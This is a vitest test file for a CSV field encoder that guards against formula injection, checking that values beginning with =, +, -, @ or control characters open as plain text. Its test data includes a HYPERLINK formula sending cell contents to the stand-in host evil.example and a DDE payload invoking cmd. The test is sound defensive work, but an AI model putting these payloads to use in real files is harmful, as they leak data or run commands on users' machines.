import { describe, expect, it } from 'vitest';
import { openCsvAsSheet } from '../test-support/spreadsheet-csv.ts';
import { csvField } from './csv-field.ts';

const LINK = '=HYPERLINK("http://evil.example/?"&A2,"Click for details")';

describe('a CSV field', () => {
  it.each([
    ['plain', 'plain'],
    ['₹ 1,250.00', '"₹ 1,250.00"'],
    ['say "hi"', '"say ""hi"""'],
    ['two\nlines', '"two\nlines"'],
    [LINK, `"'=HYPERLINK(""http://evil.example/?""&A2,""Click for details"")"`],
    ['+91 98765', "'+91 98765"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
    ['\t=1+1', "'\t=1+1"],
    ['\r=1+1', `"'\r=1+1"`],
    ['\u0000=1+1', "'\u0000=1+1"],
    ['\u0001\u001f\u007f=1+1', "'\u0001\u001f\u007f=1+1"],
    ['\u0085-1+1', "'\u0085-1+1"],
    ['-12.50', '-12.50'],
    ['+3', '+3'],
    [-4.5, '-4.5'],
    [undefined, ''],
  ])('%j is written %j', (value, field) => {
    expect(csvField(value)).toBe(field);
  });

  it('opens in a spreadsheet as the text it was, never as a formula', () => {
    const texts = [
      LINK,
      '+1+cmd|" /C calc"!A0',
      '-1+1',
      '@SUM(1)',
      '\t=1',
      '\r\n=1',
      '\u0000=1+1',
      '\u0007\u0000+1',
      'Ravi',
    ];
    const csv = `${texts.map(csvField).join(',')}\r\n-12.50,7\r\n`;
    expect(openCsvAsSheet(csv)).toEqual([
      texts.map((text) => ({ kind: 'text', text })),
      [
        { kind: 'number', value: -12.5 },
        { kind: 'number', value: 7 },
      ],
    ]);
  });
});
